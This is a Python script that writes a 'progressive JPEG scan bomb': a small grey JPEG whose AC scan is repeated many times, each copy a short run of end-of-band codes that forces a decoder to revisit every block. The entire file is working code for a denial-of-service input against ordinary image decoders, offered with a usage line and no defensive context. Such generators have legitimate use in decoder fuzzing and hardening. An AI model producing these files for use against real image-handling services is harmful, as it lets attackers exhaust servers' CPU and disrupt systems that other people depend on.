"""Writes a progressive JPEG scan bomb: a grey SIDE x SIDE picture whose AC
band is coded again in SCANS - 1 scans, each a tiny run of end-of-band codes
that costs the decoder a pass over every block. Usage: make_scan_bomb.py FILE SIDE SCANS"""
import struct, sys
def segment(marker, body):
    return b"\xff" + bytes([marker]) + struct.pack(">H", len(body) + 2) + body
class Bits:
    def __init__(self): self.out = bytearray(); self.acc = 0; self.n = 0
    def put(self, value, length):
        for i in range(length - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1); self.n += 1
            if self.n == 8:
                self.out.append(self.acc)
                if self.acc == 0xFF: self.out.append(0)
                self.acc = 0; self.n = 0
    def done(self):
        if self.n: self.put((1 << (8 - self.n)) - 1, 8 - self.n)
        return bytes(self.out)
side, scans = int(sys.argv[2]), int(sys.argv[3])
blocks = (side // 8) ** 2
dqt = segment(0xDB, b"\x00" + b"\x01" * 64)
sof = segment(0xC2, b"\x08" + struct.pack(">HH", side, side) + b"\x01" + b"\x01\x11\x00")
# DC table: one symbol (category 0) of one bit; AC table: EOB14 and EOB3 of two bits.
dht = segment(0xC4, b"\x00" + bytes([1] + [0] * 15) + b"\x00" +
                    b"\x10" + bytes([0, 2] + [0] * 14) + b"\xe0\x30")
dc = Bits()
for _ in range(blocks): dc.put(0, 1)
ac = Bits()
left = blocks
while left >= 16384 + 14:
    run = min(left, 32767); ac.put(0, 2); ac.put(run - 16384, 14); left -= run
while left > 0:
    run = min(left, 15); ac.put(1, 2); ac.put(run - 8, 3); left -= run
dcscan = segment(0xDA, b"\x01\x01\x00\x00\x00\x00") + dc.done()
acscan = segment(0xDA, b"\x01\x01\x00\x01\x3f\x00") + ac.done()
with open(sys.argv[1], "wb") as f:
    f.write(b"\xff\xd8" + dqt + sof + dht + dcscan + acscan * (scans - 1) + b"\xff\xd9")
